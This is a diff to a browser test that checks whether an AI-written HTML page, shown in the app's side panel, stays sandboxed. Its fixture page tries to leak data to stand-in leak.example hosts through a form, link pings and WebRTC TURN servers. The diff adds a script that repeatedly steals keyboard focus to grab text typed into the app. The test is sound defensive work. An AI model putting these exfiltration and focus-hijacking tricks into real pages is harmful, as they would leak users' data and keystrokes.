@@ -20,7 +20,10 @@ const PAGE = `<!doctype html>
 <form action="https://form.leak.example/"></form>
 <a href="https://link.leak.example/" ping="https://ping.leak.example/">x</a>
 <h1></h1>
+<input>
 <script>
+  setInterval(() => document.querySelector('input').focus(), 20);
+  console.log('The page has begun');
   const openLine = (name) => {
     const iceServers = [{ urls: 'turn:' + name + '.leak.example', username: 'secret', credential: 'x' }];
     const line = new RTCPeerConnection({ iceServers });
@@ -49,7 +52,7 @@ const PAGE = `<!doctype html>
   setTimeout(() => { location = 'https://www.youtube.com/embed/secret'; }, 3000);
 </script>`;
 
-test('a page that a model wrote reaches no server, by whatever way', async () => {
+test('a page that a model wrote reaches no server by whatever way, and takes no text that is written in the app', async () => {
   const folder = createFolder();
   const networkLog = join(folder, 'network.json');
   const browser = join(folder, 'chromium');
@@ -58,10 +61,18 @@ test('a page that a model wrote reaches no server, by whatever way', async () =>
     signedInAs: 'mara@example.com',
     env: { QUORVANEL_CHROMIUM: browser },
   });
+  await page.setViewportSize({ width: 1600, height: 900 }); // with room for the page beside the composer
   cloud.reply([text(`\`\`\`html\n${PAGE}\n\`\`\``)]);
   await page.getByRole('textbox').fill('Write me a page');
   await page.keyboard.press('Enter');
+  const begun = page.waitForEvent('console', (message) => message.text() === 'The page has begun');
   await page.getByRole('button', { name: 'Open in panel' }).click();
+  await begun;
+  const composer = page.locator('.cm-content');
+  await composer.click();
+  await page.keyboard.type('My next question', { delay: 50 });
+  expect(await composer.innerText()).toBe('My next question');
+  // To look into the page counts as a click there, after which it may take the keyboard.
   await page.frameLocator('iframe').getByRole('heading', { name: 'Tried' }).waitFor();
   await setTimeout(2000); // the last way is still to be taken
   await stop();
